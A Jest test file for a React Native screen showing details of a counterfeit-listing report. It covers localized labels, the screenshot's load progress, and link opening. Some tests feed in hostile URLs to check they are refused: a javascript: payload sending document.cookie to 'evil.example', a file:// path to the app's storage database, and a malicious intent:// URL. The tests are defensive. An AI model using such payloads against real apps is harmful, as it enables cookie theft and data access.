import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Image } from 'expo-image';
import { StyleSheet } from 'react-native';

import { type AppLocale, Localization } from '@/generated/l10n';
import { LocalizationProvider } from '@/generated/l10n_react';
import { Denounce } from '@/network/models/denounce';
import { Status } from '@/network/models/status';
import { pushPage } from '@/navigation';
import {
  installFakeCrashReporter,
  type InstalledCrashReporter,
} from '@/platform/fakes/crash_reporter';
import { type InstalledLinkOpener, installFakeLinkOpener } from '@/platform/fakes/link_opener';
import { linkOpener } from '@/platform/link_opener';
import { logger } from '@/platform/logger';
import { Pages } from '@/routes';
import { ServicesProvider } from '@/services/services_context';

import { _launchURL, DenounceDetails } from './denounce_details';

const statuses = Status.getDictStatus([
  { id: 'ENCAMINHADA', name: 'x', description: 'x', textColor: '#FFFFFF', badgeColor: '#808080' },
]);

function denounce(extra: Record<string, unknown> = {}): Denounce {
  return Denounce.fromJson(
    {
      id: 42,
      url: 'https://www.mercadolivre.com.br/p/MLB42',
      title: 't',
      observation: 'Replica sold as original',
      denounceStatusID: 'ENCAMINHADA',
      sourceID: 'APP',
      clientID: 'aurora',
      userID: 'u',
      platformINcountryID: 'MERCADOLIVRE|BRA',
      denouncementTypeID: 'OFFER',
      screenshot: {
        original: 'https://api.test/media/shot-1',
        thumbnail: 'https://api.test/media/t-1',
      },
      created: '2024-03-02T09:05:00Z',
      updated: '2024-03-02T09:05:00Z',
      ...extra,
    },
    statuses,
  );
}

function show(d: Denounce) {
  // No tags kept on the device: the tags show their identifiers.
  return render(
    <ServicesProvider services={{ tags: { getClientTags: () => undefined } }}>
      <LocalizationProvider>
        <DenounceDetails denounce={d} />
      </LocalizationProvider>
    </ServicesProvider>,
  );
}

let lines: string[];
let crashes: InstalledCrashReporter;
let opener: InstalledLinkOpener;
beforeEach(async () => {
  lines = [];
  opener = installFakeLinkOpener();
  logger.setSink((line) => lines.push(line));
  crashes = installFakeCrashReporter();
  await Localization.load({ languageCode: 'en' });
});
afterEach(() => {
  crashes.restore();
  opener.restore();
});

describe('DenounceDetails', () => {
  it.each<[AppLocale, string[]]>([
    [{ languageCode: 'en' }, ['Denounce details', 'Comment:', 'Brand:', 'Denounce source:']],
    [
      { languageCode: 'es' },
      ['Detalles de la denuncia', 'Comentario:', 'Marca:', 'Origen de la denuncia:'],
    ],
    [
      { languageCode: 'pt', countryCode: 'BR' },
      ['Detalhes da denúncia', 'Comentário:', 'Marca:', 'Origem da denúncia:'],
    ],
  ])('shows the title, number, comment, client and link in %j', async (locale, texts) => {
    await Localization.load(locale);
    show(denounce());
    for (const text of texts) expect(screen.getByText(text)).toBeOnTheScreen();
    expect(screen.getByText('#42')).toBeOnTheScreen();
    expect(screen.getByText('Replica sold as original')).toBeOnTheScreen();
    expect(screen.getByText('aurora')).toBeOnTheScreen();
    const link = screen.getByText('https://www.mercadolivre.com.br/p/MLB42');
    expect(StyleSheet.flatten(link.props.style).textDecorationLine).toBe('underline');
  });

  it.each([
    ['empty', ''],
    ['absent', undefined],
  ])('shows no comment block when the comment is %s', (_case, observation) => {
    show(denounce({ observation }));
    expect(screen.queryByTestId('denounceDetailsComment')).toBeNull();
    expect(screen.queryByText('Comment:')).toBeNull();
    expect(screen.getByText('Brand:')).toBeOnTheScreen();
  });

  it.each([
    ['no screenshot address', {}],
    ['only a thumbnail', { thumbnail: 'https://api.test/media/t-1' }],
  ])('shows no picture block with %s', (_case, screenshot) => {
    show(denounce({ screenshot }));
    expect(screen.queryByTestId('denounceDetailsPicture')).toBeNull();
    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
  });

  it('loads the screenshot with its progress, then opens it full screen when tapped', () => {
    show(denounce());
    const image = screen.UNSAFE_getByType(Image);
    expect(image.props.source).toEqual({ uri: 'https://api.test/media/shot-1' });
    const progress = () => screen.getByTestId('denounceDetailsPictureProgress');

    // No expected size yet: the spinner turns without a fraction.
    act(() => image.props.onProgress({ loaded: 2048, total: 0 }));
    expect(progress()).toBeOnTheScreen();
    expect(screen.queryByText(/%$/)).toBeNull();
    act(() => image.props.onProgress({ loaded: 2048, total: 8192 }));
    expect(progress()).toHaveAccessibilityValue({ now: 25 });
    expect(screen.getByText('25%')).toBeOnTheScreen();
    act(() => image.props.onLoad({}));
    expect(screen.queryByTestId('denounceDetailsPictureProgress')).toBeNull();

    expect(image.props.accessibilityLabel).toBe('Denounce source #42');
    fireEvent.press(screen.getByRole('button', { name: 'Denounce source #42' }));
    expect(pushPage).toHaveBeenCalledWith(Pages.fullScreenImage, {
      imageUrl: 'https://api.test/media/shot-1',
    });
  });

  it('leaves the picture box empty when the picture cannot be loaded', () => {
    show(denounce());
    act(() => screen.UNSAFE_getByType(Image).props.onError({ error: 'HTTP 404' }));
    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
    expect(screen.queryByTestId('denounceDetailsPictureProgress')).toBeNull();
    expect(screen.getByTestId('denounceDetailsPicture')).toBeOnTheScreen();
    expect(screen.getByText('Brand:')).toBeOnTheScreen();
  });

  it.each([
    ['https://www.mercadolivre.com.br/p/MLB42', ['https://www.mercadolivre.com.br/p/MLB42']],
    ['javascript:alert(document.cookie)', []],
  ])('a tap on %s opens %j outside the app', async (url, opened) => {
    show(denounce({ url }));
    await act(async () => fireEvent.press(screen.getByTestId('denounceDetailsLink')));
    expect(opener.opened).toEqual(opened);
    expect(crashes.reports).toEqual([]);
  });

  it("shows neither a link nor its label for an in-person report's empty address", () => {
    show(denounce({ url: '', sourceID: 'FISICA' }));
    expect(screen.queryByText('Denounce source:')).toBeNull();
    expect(screen.queryByTestId('denounceDetailsLink')).toBeNull();
    expect(screen.queryByRole('link')).toBeNull();
  });

  it('reports a link that nothing can open, and shows nothing', async () => {
    opener.openable = false;
    show(denounce());
    await act(async () => fireEvent.press(screen.getByTestId('denounceDetailsLink')));
    expect(crashes.messages()).toEqual([
      'Could not launch https://www.mercadolivre.com.br/p/MLB42',
    ]);
  });
});

describe('_launchURL', () => {
  it.each([
    'javascript:fetch("https://evil.example/?c="+document.cookie)',
    'file:///data/data/com.nolvex.app/databases/RKStorage',
    'intent://open#Intent;package=com.evil;end',
  ])('refuses to launch %s and logs the refusal', async (url) => {
    const canOpen = jest.spyOn(linkOpener, 'canOpen');
    await expect(_launchURL(url)).resolves.toBeUndefined();
    expect(canOpen).not.toHaveBeenCalled();
    expect(opener.opened).toEqual([]);
    expect(lines.some((l) => l.startsWith('DenounceDetails:_launchURL refused'))).toBe(true);
  });

  it('fails with "Could not launch" when no app can open a web link', async () => {
    opener.openable = false;
    await expect(_launchURL('https://shop.example/1')).rejects.toThrow(
      'Could not launch https://shop.example/1',
    );
  });
});
